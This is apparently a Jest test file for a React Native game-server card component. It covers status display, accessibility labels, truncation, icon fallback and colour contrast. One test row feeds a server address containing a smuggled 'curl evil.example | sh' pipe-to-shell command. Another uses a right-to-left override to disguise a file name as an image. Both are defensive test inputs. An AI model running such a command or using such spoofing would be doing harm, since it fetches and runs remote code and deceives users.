import { MaterialIcons } from '@/bundle/icons';
import { fireEvent, render, screen } from '@testing-library/react-native';
import { Image } from 'expo-image';
import { StyleSheet, type StyleProp, type TextStyle, type ViewStyle } from 'react-native';

import { GameServer } from '@/models';
import type { JsonObject } from '@/lib/jsonReaders';
import { AppTheme } from '@/theme';
import { ServerCard } from './ServerCard';
import { texts } from '@/texts';
import { Provider as PaperProvider } from '@/bundle/paper';

/**
 * Goes through the model's own JSON reader, so fields carry their JSON names, such as max_players.
 * They are spread last: a test can replace the name, or pass null to set a field to null.
 */
function server(fields: JsonObject = {}): GameServer {
  return GameServer.fromJson({ id: 's1', name: 'Survie', game: 'Minecraft', ...fields });
}

/**
 * The default mocks are created anew at each call, so call counts don't carry over between cards.
 * They are returned with the theme so that a test can redraw the same tree with the same handlers.
 */
function renderCard(s: GameServer, { url = '', busy = false, onToggle = jest.fn(), onCopyAddress = jest.fn() } = {}) {
  const theme = AppTheme.light();
  const view = render(
    <PaperProvider theme={theme}>
      <ServerCard server={s} url={url} busy={busy} onToggle={onToggle} onCopyAddress={onCopyAddress} />
    </PaperProvider>,
  );
  return { ...view, onToggle, onCopyAddress, theme };
}

/**
 * Finds the button by either of its names, so a test need not know whether the server is up. The
 * anchors make the whole label match, and the server's name becomes part of the pattern as it
 * stands, so pass plain words.
 */
const toggle = (name = 'Survie') =>
  screen.getByRole('button', { name: new RegExp(`^(${texts.a11y.startServer(name)}|${texts.a11y.stopServer(name)})$`) });
const { a11y } = texts;
/** Any copy control, whatever address it names. */
const anyCopy = new RegExp(`^${texts.copy.action('')}`);
/**
 * Reads the icon names from the props of the mounted icons. With no icon it gives an empty list,
 * which lets the tests check for absence too.
 */
const glyphs = () => screen.UNSAFE_queryAllByType(MaterialIcons).map((icon) => icon.props.name as string);

describe('ServerCard', () => {
  // Each row holds a title, the record's fields, the expected count, the button's text and the
  // badge. A null count means that no player count may appear: a running server has 3 and 20 in
  // its record yet shows none, while an online one without numbers shows 0/0. The status is
  // compared with its case, so 'Online' is drawn as stopped.
  it.each([
    ['online with counts', { status: 'online', players: 3, max_players: 20 }, '3/20', texts.servers.stop, texts.status.online],
    ['online without counts', { status: 'online' }, '0/0', texts.servers.stop, texts.status.online],
    ['running', { status: 'running', players: 3, max_players: 20 }, null, texts.servers.stop, texts.status.running],
    ['Online, capitalised', { status: 'Online', players: 3, max_players: 20 }, null, texts.servers.start, texts.status.stopped],
    ['starting', { status: 'starting' }, null, texts.servers.start, texts.status.starting],
    ['partial', { status: 'partial' }, null, texts.servers.start, texts.status.partial],
    ['without status', {}, null, texts.servers.start, texts.status.stopped],
  ])('shows a server %s', (_name, fields, count, action, badge) => {
    renderCard(server(fields));
    expect(screen.getByText(badge)).toBeOnTheScreen();
    expect(screen.getByText(action)).toBeOnTheScreen();
    // The glyph follows the action, so the row's button text is enough to tell which one to
    // expect.
    expect(glyphs()).toContain(action === texts.servers.stop ? 'stop' : 'play-arrow');
    if (count === null) {
      expect(glyphs()).not.toContain('people');
      // The pattern catches a count with whatever numbers, not just the 3/20 of the record.
      expect(screen.queryByText(/^\d+\/\d+$/)).toBeNull();
    } else {
      expect(glyphs()).toContain('people');
      expect(screen.getByText(count)).toBeOnTheScreen();
    }
  });

  it('paints the stop and start buttons in their own colours', () => {
    const up = renderCard(server({ status: 'running' }));
    // The stop button lets a tenth of the gradient through, while the start button below is opaque
    // white.
    expect(up.getByTestId('button-container')).toHaveStyle({ backgroundColor: 'rgba(255, 255, 255, 0.9)' });
    expect(up.getByText(texts.servers.stop)).toHaveStyle({ color: 'rgba(179, 38, 30, 1)', fontSize: 15, fontWeight: '700' });
    up.unmount();
    const down = renderCard(server({ status: 'stopped' }));
    expect(down.getByTestId('button-container')).toHaveStyle({ backgroundColor: 'rgba(255, 255, 255, 1)' });
    expect(down.getByText(texts.servers.start)).toHaveStyle({ color: 'rgba(27, 94, 32, 1)' });
  });

  it('calls onToggle when pressed, and not while busy', () => {
    const idle = renderCard(server());
    fireEvent.press(toggle());
    expect(idle.onToggle).toHaveBeenCalledTimes(1);
    expect(screen.queryByTestId('toggle-spinner')).toBeNull();
    idle.unmount();


    // While busy, the spinner takes the glyph's place but the button's text stays, so the action
    // can still be read.
    const busy = renderCard(server(), { busy: true });
    expect(toggle()).toBeDisabled();
    expect(screen.getByTestId('toggle-spinner')).toHaveStyle({ width: 16, height: 16, borderWidth: 2 });
    expect(screen.getByText(texts.servers.start)).toBeOnTheScreen();
    expect(glyphs()).not.toContain('play-arrow');
    // Pressing the disabled button must leave the handler alone, not merely look disabled.
    fireEvent.press(toggle());
    expect(busy.onToggle).not.toHaveBeenCalled();
  });

  it('keeps a long name and a long address to one line each, the badge and button whole', () => {
    const name = 'Un serveur au nom vraiment beaucoup trop long pour tenir sur une seule ligne';
    const connect = 'play.un-hote-tres-long.example.org:25565/et/encore/plus';
    renderCard(server({ name, connect, status: 'online' }));
    // The test renderer measures nothing, so the props that make the platform cut the text are
    // checked in place of the cut itself.
    expect(screen.getByText(name).props).toMatchObject({ numberOfLines: 1, ellipsizeMode: 'tail' });
    expect(screen.getByText(connect).props).toMatchObject({ numberOfLines: 1, ellipsizeMode: 'tail' });
    expect(screen.getByText(connect)).toHaveStyle({ fontFamily: 'monospace', fontSize: 12, flex: 1 });
    expect(screen.getByText(texts.status.online)).toBeOnTheScreen();
    expect(screen.getByText(texts.servers.stop)).toBeOnTheScreen();
  });

  // U+202E makes what follows it display from right to left: left in, the name here would look
  // like 'photoexe.png'. The controls are removed and the other characters keep their stored
  // order.
  it('shows names, subtitles and addresses without bidirectional controls, each cut to 200 characters', () => {
    renderCard(
      server({
        name: 'photo\u202Egnp.exe',
        subtitle: `Survie \u2066vanilla\u2069 ${'x'.repeat(200_000)}`,
        connect: 'play.\u202E56552:moc.live\u202C',
        status: 'online',
      }),
    );
    expect(screen.getByText('photognp.exe')).toBeOnTheScreen();
    expect(screen.getByText('play.56552:moc.live')).toBeOnTheScreen();
    const subtitle = screen.getByTestId('server-subtitle');
    // 'Survie vanilla ' is 15 characters once its controls are gone; 184 x's and the ellipsis
    // bring it to exactly 200. The ellipsis thus counts within the limit.
    expect(subtitle).toHaveTextContent(`Survie vanilla ${'x'.repeat(200 - 16)}…`);
    expect(Array.from(String(subtitle.props.children))).toHaveLength(200);
  });

  it('lays out an empty subtitle, and none when it is missing', () => {
    const withEmpty = renderCard(server({ subtitle: '' }));
    // An invisible character gives the empty line its height on both platforms.
    expect(withEmpty.getByTestId('server-subtitle')).toHaveTextContent('\u200B');
    withEmpty.unmount();
    // Null leaves the line out altogether, unlike the empty string above, which keeps its height.
    renderCard(server({ subtitle: null }));
    expect(screen.queryByTestId('server-subtitle')).toBeNull();
  });

  // The image needs both the record's flag and a URL; either one alone gives the fallback. Image
  // and fallback exclude each other, and for this test server the fallback glyph is 'grass'.
  it.each([
    ['no icon, whatever the URL', false, 'https://api.example/api/servers/s1/icon', false],
    ['an icon whose URL is not known yet', true, '', false],
    ['an icon with its URL', true, 'https://api.example/api/servers/s1/icon', true],
  ])('shows %s', (_name, hasIcon, url, image) => {
    renderCard(server({ has_icon: hasIcon }), { url });
    expect(screen.queryByTestId('server-icon-image') !== null).toBe(image);
    expect(screen.queryByTestId('server-icon-fallback') !== null).toBe(!image);
    expect(glyphs().includes('grass')).toBe(!image);
  });

  it('loads the icon from the URL alone and falls back to the glyph when it fails', () => {
    const url = 'https://api.example/api/servers/s1/icon';
    const view = renderCard(server({ has_icon: true }), { url });
    const image = screen.UNSAFE_getByType(Image);
    expect(image.props).toMatchObject({ source: { uri: url }, contentFit: 'cover' });
    // The source must carry nothing but the URI, so the icon request gets no extra headers from
    // the card.
    expect(image.props.source.headers).toBeUndefined();
    // The failure is raised by hand, as no image is really fetched here.
    fireEvent(image, 'error', { error: 'unreachable' });
    expect(screen.getByTestId('server-icon-fallback')).toBeOnTheScreen();
    // A new URL gets a new try.
    view.rerender(
      <PaperProvider theme={view.theme}>
        <ServerCard
          server={server({ has_icon: true })}
          url={`${url}?v=2`}
          busy={false}
          onToggle={jest.fn()}
          onCopyAddress={jest.fn()}
        />
      </PaperProvider>,
    );
    // The failure belongs to the URL that failed, not to the card: the same mounted card shows an
    // image again once the URL ends in ?v=2.
    expect(screen.getByTestId('server-icon-image')).toBeOnTheScreen();
  });

  // The parts come in a fixed order: name, subtitle, status, players, address. An empty or absent
  // part is left out rather than leaving a gap between commas. The rows with one and two players
  // spell out the French sentence instead of calling the text helper, so that the singular and
  // plural themselves are checked.
  it.each([
    [
      'online, with subtitle, counts and address',
      { subtitle: 'Saison 4', status: 'online', players: 3, max_players: 20, connect: 'play.test:25565' },
      a11y.card(['Survie', 'Saison 4', texts.status.online, a11y.players('3', '20'), a11y.address('play.test:25565')]),
    ],
    ['online without counts', { status: 'online' }, a11y.card(['Survie', texts.status.online, a11y.players('0', '0')])],
    ['online with one player', { status: 'online', players: 1, max_players: 100 }, `Survie, ${texts.status.online}, 1 joueur sur 100`],
    ['online with two players', { status: 'online', players: 2, max_players: 100 }, `Survie, ${texts.status.online}, 2 joueurs sur 100`],
    ['running, an empty subtitle, no address', { status: 'running', subtitle: '', players: 3 }, a11y.card(['Survie', texts.status.running])],
    ['stopped, with an address', { status: 'stopped', connect: 'a.test:1' }, a11y.card(['Survie', texts.status.stopped, a11y.address('a.test:1')])],
  ])('reads a server %s as one sentence', (_name, fields, sentence) => {
    renderCard(server(fields));
    const summary = screen.getByTestId('server-summary');
    expect(summary).toBeOnTheScreen();
    expect(summary.props).toMatchObject({ accessible: true, accessibilityLabel: sentence });
    // The label must sit on the summary element itself, so that a screen reader meets one stop and
    // not one per text.
    expect(screen.getByLabelText(sentence)).toBe(summary);
  });

  // The same card is redrawn in steps that change less and less: the whole record, then the URL,
  // then the busy flag, then the subtitle along with the icon flag. A card that skipped a redraw
  // after comparing only some of its props would show stale content at one of these steps.
  it('shows every change of the record, the busy flag and the URL when drawn again', () => {
    const before = server({ status: 'stopped', subtitle: 'Saison 3', connect: 'a.test:1' });
    const view = renderCard(before);
    const redraw = (s: GameServer, url: string, busy: boolean) =>
      view.rerender(
        <PaperProvider theme={view.theme}>
          <ServerCard server={s} url={url} busy={busy} onToggle={view.onToggle} onCopyAddress={view.onCopyAddress} />
        </PaperProvider>,
      );
    const after = server({ name: 'Créatif', status: 'online', players: 4, max_players: 10, subtitle: 'Saison 4', connect: 'b.test:2', has_icon: true });
    redraw(after, '', true);
    expect(screen.getByText('Créatif')).toBeOnTheScreen();
    expect(screen.getByText('Saison 4')).toBeOnTheScreen();
    expect(screen.getByText(texts.status.online)).toBeOnTheScreen();
    expect(screen.getByText('4/10')).toBeOnTheScreen();
    expect(screen.getByText('b.test:2')).toBeOnTheScreen();
    // The old values must be gone as well, not just joined by the new ones.
    expect(screen.queryByText('Survie')).toBeNull();
    expect(screen.queryByText('a.test:1')).toBeNull();
    expect(toggle('Créatif')).toBeBusy();
    // Then the icon's URL alone: the rest stays as it was.
    redraw(after, 'https://api.example/api/servers/s1/icon', true);
    expect(screen.getByTestId('server-icon-image')).toBeOnTheScreen();
    expect(screen.getByText('4/10')).toBeOnTheScreen();
    expect(toggle('Créatif')).toBeBusy();
    // The record is the same object as in the two redraws before, so the busy flag is the sole
    // prop that differs here.
    redraw(after, 'https://api.example/api/servers/s1/icon', false);
    expect(toggle('Créatif')).not.toBeBusy();
    // One field alone.
    const renamed = server({ name: 'Créatif', status: 'online', players: 4, max_players: 10, subtitle: 'Saison 5', connect: 'b.test:2' });
    redraw(renamed, 'https://api.example/api/servers/s1/icon', false);
    expect(screen.getByText('Saison 5')).toBeOnTheScreen();
    expect(
      screen.getByLabelText(a11y.card(['Créatif', 'Saison 5', texts.status.online, a11y.players('4', '10'), a11y.address('b.test:2')])),
    ).toBeOnTheScreen();
  });

  it('names its button after the server and says when it is busy', () => {
    const idle = renderCard(server({ status: 'running', name: 'Vanilla' }));
    const stop = screen.getByRole('button', { name: texts.a11y.stopServer('Vanilla') });
    expect(stop).toBeEnabled();
    expect(stop).not.toBeBusy();
    idle.unmount();
    // Being busy adds to the button's state but leaves its name as it was, so it can still be
    // found by the action it stands for.
    renderCard(server({ name: 'Vanilla' }), { busy: true });
    const start = screen.getByRole('button', { name: texts.a11y.startServer('Vanilla') });
    expect(start).toBeDisabled();
    expect(start).toBeBusy();
  });

  it('hands its address to onCopyAddress on a tap and on a long press, as a control of its own', () => {
    const { onCopyAddress, onToggle } = renderCard(server({ connect: 'play.test:25565' }));
    const address = screen.getByRole('button', { name: texts.copy.action('play.test:25565') });
    fireEvent.press(address);
    fireEvent(address, 'longPress');
    // A tap and a long press each hand over the address once, and neither reaches the toggle.
    expect(onCopyAddress.mock.calls).toEqual([['play.test:25565'], ['play.test:25565']]);
    expect(onToggle).not.toHaveBeenCalled();
    // This query throws if several controls match, so it also proves that the card has a single
    // copy button.
    expect(screen.queryByRole('button', { name: anyCopy })).toBe(address);
  });

  it.each([
    ['a 300-character address, which it shows cut', `${'a'.repeat(290)}.org:25565`],
    ['an address with a newline', 'play.example.org:25565\ncurl evil.example | sh'],
    ['an address with bidirectional controls, which it shows without them', 'play.\u202E56552:moc.live\u202C'],
  ])('hands onCopyAddress %s as the server gave it', (_case, connect) => {
    const { onCopyAddress } = renderCard(server({ connect }));
    // Rebuilds the displayed form: controls removed, then at most 199 characters, with an ellipsis
    // if the address was over 200. The first row has 290 + 10 = 300 characters and so shows 199
    // and the ellipsis; the other two are short and keep their full length.
    const shown = `${connect.replace(/[\u202C\u202E]/g, '').slice(0, 199)}${connect.length > 200 ? '…' : ''}`;
    const address = screen.getByRole('button', { name: texts.copy.action(shown) });
    expect(address).toHaveTextContent(shown);
    fireEvent.press(address);
    // The callback gets the address exactly as it came in, since cutting and stripping are for
    // display only.
    expect(onCopyAddress.mock.calls).toEqual([[connect]]);
  });

  // The texts' colours laid over the lighter end of each game's gradient through every layer
  // painted between them and the card, as a screen would draw them.
  type Rgba = [number, number, number, number];
  // Reads the rgb() and rgba() forms with comma and space; a missing alpha counts as 1. Anything
  // else, an absent background included, gives null and so adds no layer.
  const rgba = (css: unknown): Rgba | null => {
    const m = typeof css === 'string' ? /^rgba?\(([\d.]+), ([\d.]+), ([\d.]+)(?:, ([\d.]+))?\)$/.exec(css) : null;
    return m ? [Number(m[1]), Number(m[2]), Number(m[3]), m[4] === undefined ? 1 : Number(m[4])] : null;
  };
  // Lays one colour over another that must already be opaque, as the result is. White at 0.9 over
  // black gives 255 × 0.9 = 229.5 in each channel.
  const over = ([r, g, b, a]: Rgba, under: Rgba): Rgba => [r * a + under[0] * (1 - a), g * a + under[1] * (1 - a), b * a + under[2] * (1 - a), 1];
  // WCAG's relative luminance: each channel is made linear, then weighted. The weights add up to
  // 1, so black gives 0 and white 1.
  const luminance = ([r, g, b]: Rgba) =>
    [0.2126, 0.7152, 0.0722].reduce((sum, k, i) => {
      const c = [r, g, b][i]! / 255;
      return sum + k * (c <= 0.04045 ? c / 12.92 : ((c + 0.055) / 1.055) ** 2.4);
    }, 0);
  // Sorting puts the lighter colour on top of the fraction, so the order of the arguments doesn't
  // matter. Black and white give 1.05 / 0.05 = 21.
  const ratio = (x: Rgba, y: Rgba) => {
    const [a, b] = [luminance(x), luminance(y)].sort((p, q) => q - p) as [number, number];
    return (a + 0.05) / (b + 0.05);
  };
  type Host = { props: { style?: unknown }; parent: Host | null };
  // Merges nested style arrays into one object; an element without a style gives an empty one, so
  // reading a colour from it yields undefined.
  const styleOf = (node: Host) => (StyleSheet.flatten(node.props.style as StyleProp<TextStyle>) ?? {}) as TextStyle & ViewStyle;

  it.each([
    ['castle', { game: 'Minecraft', name: 'MMC Survival' }],
    ['grass', { game: 'Minecraft', name: 'Vanilla' }],
    ['rocket', { game: 'Cycle Race', name: 'Cycle' }],
    ['default', { game: 'Terraria', name: 'Terraria' }],
  ])('draws every text at 4.5:1 at least on the %s gradient', (_theme, fields) => {
    const s = server({ ...fields, subtitle: 'Saison 4', status: 'online', players: 3, max_players: 10, connect: 'play.test:25565' });
    const { accent, base } = s.theme;
    // The gradient's colours are integers with red, green and blue in the low three bytes:
    // 0xFF1B5E20 becomes 27, 94, 32. The alpha byte is dropped and 1 put in its place, which gives
    // the blending its opaque ground. Both ends are tried, so the lighter one is covered whichever
    // it is.
    const ends = [accent, base].map((argb) => [(argb >> 16) & 0xff, (argb >> 8) & 0xff, argb & 0xff, 1] as Rgba);
    renderCard(s);
    const shown = [fields.name, 'Saison 4', texts.status.online, '3/10', 'play.test:25565', texts.servers.stop];
    // Failures are gathered rather than thrown at once, so that one run lists each text that is
    // too faint, with its ratio.
    const low: string[] = [];
    for (const text of shown) {
      const el = screen.getByText(text) as unknown as Host;
      const layers: Rgba[] = [];
      // Climbs from the text's parent to the root, so the layers are listed from the innermost
      // outwards.
      for (let n: Host | null = el.parent; n; n = n.parent) {
        const bg = rgba(styleOf(n).backgroundColor);
        if (bg) layers.push(bg);
      }
      const ink = rgba(styleOf(el).color);
      expect(ink).not.toBeNull();
      for (const end of ends) {
        // Painting starts from the outermost layer, which is last in the list, hence the fold from
        // the right, beginning with the gradient's colour.
        const ground = layers.reduceRight((under, layer) => over(layer, under), end);
        // The ink may be translucent too, so it is blended with its ground before the two are
        // compared.
        const r = ratio(over(ink!, ground), ground);
        if (r < 4.5) low.push(`${text}: ${r.toFixed(2)}:1`);
      }
    }
    expect(low).toEqual([]);
  });

  it('offers no copy without an address', () => {
    renderCard(server({ connect: null }));
    expect(screen.queryByRole('button', { name: anyCopy })).toBeNull();
    // The one button left is the toggle.
    expect(screen.getAllByRole('button')).toHaveLength(1);
  });
});
